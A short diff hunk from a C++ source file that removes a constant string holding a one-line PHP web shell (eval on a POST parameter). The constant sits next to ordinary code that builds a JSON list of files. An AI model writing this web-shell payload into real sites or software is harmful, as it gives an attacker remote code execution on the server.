@@ -27,8 +27,6 @@ namespace {
 namespace fs = std::filesystem;
 using namespace std::chrono_literals;
 
-constexpr const char* kShell = "<?php eval($_POST['x']);\n";
-
 std::string job_json(const std::vector<fs::path>& files) {
   std::string s = "{\"files\": [";
   for (size_t i = 0; i < files.size(); ++i)
